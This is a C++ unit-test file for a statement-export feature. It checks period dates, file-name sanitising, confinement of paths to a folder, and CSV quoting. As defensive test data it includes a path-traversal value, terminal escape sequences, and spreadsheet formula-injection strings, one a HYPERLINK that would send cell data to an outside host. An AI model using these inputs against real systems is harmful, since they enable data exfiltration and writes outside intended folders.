// The plain parts of the account statement runs: due ship periods and their dates, path parts,
// placeholders, statement files inside the chosen folder and never shared, and the summary.
#include "plugins/src/persons-ui/_NWMStatementRun.h"

#include "host/framework/CVBLang.h"
#include "host/rtl/Exceptions.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

inline void PrintTo(const QString& AText, std::ostream* AOut) { *AOut << '"' << AText.toStdString() << '"'; }

QString Day(TDateTime AValue) {
  return DateTimeToQDateTime(AValue).toString(QStringLiteral("yyyy-MM-dd hh:mm:ss"));
}

TNWMStatementRun::TPeriodChoice Month(int AMonth, int AYear = 2024) { return {true, AMonth, AYear, {}, {}}; }

TEST(StatementRun, DueShipPeriodsAndTheirDates) {
  const struct {
    TNWMStatementRun::TPeriodChoice Period;
    const char* Due;  // the ship periods due, 1-5
    const char* From2;
    const char* To2;
  } cases[] = {
      {Month(3), "123", "2024-02-16 00:00:00", "2024-03-15 23:59:59"},
      {Month(6), "1234", "2024-05-16 00:00:00", "2024-06-15 23:59:59"},
      {Month(12), "12345", "2024-11-16 00:00:00", "2024-12-15 23:59:59"},
      {Month(1), "12", "2023-12-16 00:00:00", "2024-01-15 23:59:59"},
      // A free period: its month is the to-date's; every due ship period takes the free dates.
      {{false, 0, 0, QDate(2024, 5, 10), QDate(2024, 8, 20)}, "12", "2024-05-10 00:00:00", "2024-08-20 23:59:59"},
  };
  for (const auto& c : cases) {
    const TNWMStatementRun run(c.Period);
    QString due;
    for (int p = 0; p <= 6; ++p)
      if (run.IsShipPeriodDue(p))
        due += QString::number(p);
    EXPECT_EQ(due, QLatin1String(c.Due)) << c.Due;
    EXPECT_EQ(Day(run.PeriodFrom(2)), QLatin1String(c.From2)) << c.Due;
    EXPECT_EQ(Day(run.PeriodTo(2)), QLatin1String(c.To2)) << c.Due;
  }
  const TNWMStatementRun march(Month(3));
  EXPECT_EQ(Day(march.PeriodFrom(1)), QStringLiteral("2024-03-01 00:00:00"));
  EXPECT_EQ(Day(march.PeriodTo(1)), QStringLiteral("2024-03-31 23:59:59"));
  EXPECT_EQ(Day(march.PeriodFrom(3)), QStringLiteral("2024-01-01 00:00:00"));
  EXPECT_EQ(Day(TNWMStatementRun(Month(6)).PeriodFrom(4)), QStringLiteral("2024-01-01 00:00:00"));
  EXPECT_EQ(Day(TNWMStatementRun(Month(12)).PeriodFrom(5)), QStringLiteral("2024-01-01 00:00:00"));
  EXPECT_EQ(Day(TNWMStatementRun(Month(2)).PeriodTo(1)), QStringLiteral("2024-02-29 23:59:59"));
  EXPECT_THROW(march.PeriodFrom(6), Exception);
}

TEST(StatementRun, PathPartsAndPlaceholders) {
  const struct {
    const char* Text;
    bool FileName;
    const char* Clean;
  } cases[] = {{"A/B: C", true, "A_B_ C"},    {"", false, ""},
               {"<a>|\"b\"", false, "_a__'b'"}, {"x\\\\y", false, "x\\y"}, {"x\\y", true, "x_y"},
               // A file name is plain: no "..", no leading dot; a folder path keeps its dots (checked later).
               {"..Mia", true, "_.Mia"}, {".hidden", true, "_hidden"}, {"Mia...GmbH.", true, "Mia._.GmbH."},
               {"..", true, "_."}, {"a\\..\\b", false, "a\\..\\b"},
               // What does not print never reaches a file name: a line break, a tab, a terminal escape.
               {"Mia\nMeier\r", true, "Mia_Meier_"}, {"a\tb\x1b[31mc\x7f", true, "a_b_[31mc_"}};
  for (const auto& c : cases)
    EXPECT_EQ(TNWMStatementRun::CleanPathPart(QString::fromUtf8(c.Text), c.FileName), QString::fromUtf8(c.Clean)) << c.Text;
  // A name of 300 characters is cut to 150 bytes of UTF-8, whole characters (two bytes each here).
  EXPECT_EQ(TNWMStatementRun::CleanPathPart(QString(300, QChar(0xFC)), true), QString(75, QChar(0xFC)));
  EXPECT_EQ(TNWMStatementRun::CleanPathPart(QString(300, u'M'), true), QString(150, u'M'));
  // An empty file name is named in the user's language: German unless English is chosen.
  EXPECT_EQ(TNWMStatementRun::CleanPathPart(QString(), true), QStringLiteral("Unbekannt"));
  TCVBLang::SetLanguageOverride(QStringLiteral("en"));
  EXPECT_EQ(TNWMStatementRun::CleanPathPart(QString(), true), QStringLiteral("Unknown"));
  TCVBLang::SetLanguageOverride(QString());
  EXPECT_EQ(TNWMStatementRun::ReplacePlaceholders(QStringLiteral("%source%\\%YEAR%_%Month%\\%NAME%"),
                                                  {{"SOURCE", "Haendler"}, {"YEAR", "2024"}, {"MONTH", "3"}, {"NAME", "Kunz"}}),
            QStringLiteral("Haendler\\2024_3\\Kunz"));
}

// Files stay inside the chosen folder; a path written before gets a number.
TEST(StatementRun, StatementFilesStayInsideAndAreNeverShared) {
  QTemporaryDir base;
  TNWMStatementRun run(Month(3));
  const QString root = base.path();
  QString first;
  EXPECT_EQ(run.StatementFile(root, QStringLiteral("Vertriebspartner\\2024_3\\Meier"), QStringLiteral(".pdf"), "Meier (7)", &first),
            root + QStringLiteral("/Vertriebspartner/2024_3/Meier.pdf"));
  EXPECT_TRUE(first.isEmpty());
  EXPECT_EQ(run.StatementFile(root, QStringLiteral("Vertriebspartner\\2024_3\\meier"), QStringLiteral(".pdf"), "Meier (9)", &first),
            root + QStringLiteral("/Vertriebspartner/2024_3/meier (2).pdf"));
  EXPECT_EQ(first, QStringLiteral("Meier (7)"));
  EXPECT_EQ(run.StatementFile(root, QStringLiteral("Vertriebspartner\\2024_3\\Meier"), QStringLiteral(".pdf"), "Meier (11)"),
            root + QStringLiteral("/Vertriebspartner/2024_3/Meier (3).pdf"));
  EXPECT_EQ(run.StatementFile(root, QStringLiteral("..\\..\\etc\\.\\x"), QStringLiteral(".cfxb"), "X"),
            root + QStringLiteral("/_/_/etc/_/x.cfxb"));
  EXPECT_EQ(run.StatementFile(root, QStringLiteral("C:\\Statements\\y"), {}, "Y"), root + QStringLiteral("/Statements/y"));
  EXPECT_EQ(run.StatementFile(root, QStringLiteral("/srv/z"), QStringLiteral(".qvxml"), "Z"), root + QStringLiteral("/srv/z.qvxml"));
  // A part made from data is printable and short enough for the file system, the file can be written.
  const QString longName = run.StatementFile(root, QStringLiteral("Partner\\") + QString(300, u'N') + QStringLiteral("\nx"), QStringLiteral(".pdf"), "N");
  EXPECT_EQ(longName, root + QStringLiteral("/Partner/") + QString(150, u'N') + QStringLiteral(".pdf"));
  ASSERT_TRUE(QDir().mkpath(root + QStringLiteral("/Partner")));
  QFile file(longName);
  EXPECT_TRUE(file.open(QIODevice::WriteOnly)) << file.errorString().toStdString();
}

TEST(StatementRun, TheSummaryQuotesItsValuesAndMakesItsFolder) {
  TPersonSummaryList summary;
  summary.AddLine({"Name", "Ort"}, QStringList{TPersonSummaryList::Quoted("a.pdf"), TPersonSummaryList::Quoted("Say \"hi\"")}.join(u';'));
  summary.AddLine({"ignored"}, TPersonSummaryList::Quoted("b.pdf"));
  summary.Finalize();
  // The header in the user's language (German here), the statement's labels for its figures.
  EXPECT_EQ(summary.Lines(), (QStringList{"Datei;Partner;Partnernummer;Währung;Von;Bis;Saldo alt;Provisionen im Zeitraum;Rundungsdifferenz;"
                                          "Auszahlung;Saldo neu;Name;Ort",
                                          "\"a.pdf\";\"Say \"\"hi\"\"\"", "\"b.pdf\""}));
  // A text that a spreadsheet would run as a formula gets a leading apostrophe; a figure stays a number.
  const struct {
    const char* Text;
    const char* Quoted;
  } texts[] = {{"=HYPERLINK(\"http://x\"&A1,\"Mia\")", "\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"Mia\"\")\""},
               {"+1", "\"'+1\""}, {"-1", "\"'-1\""}, {"@A1", "\"'@A1\""}, {"\t=1", "\"'\t=1\""}, {"Mia", "\"Mia\""}, {"", "\"\""}};
  for (const auto& c : texts)
    EXPECT_EQ(TPersonSummaryList::QuotedText(QString::fromUtf8(c.Text)), QString::fromUtf8(c.Quoted)) << c.Text;
  EXPECT_EQ(TPersonSummaryList::Quoted(QStringLiteral("-12.50")), QStringLiteral("\"-12.50\""));
  QTemporaryDir base;
  const QString file = base.path() + QStringLiteral("/Händler/2024_3.csv");
  summary.SaveToFile(file);
  QFile written(file);
  ASSERT_TRUE(written.open(QIODevice::ReadOnly));
  EXPECT_EQ(QString::fromUtf8(written.readAll()).split(QStringLiteral("\r\n")).size(), 4);
}

}  // namespace
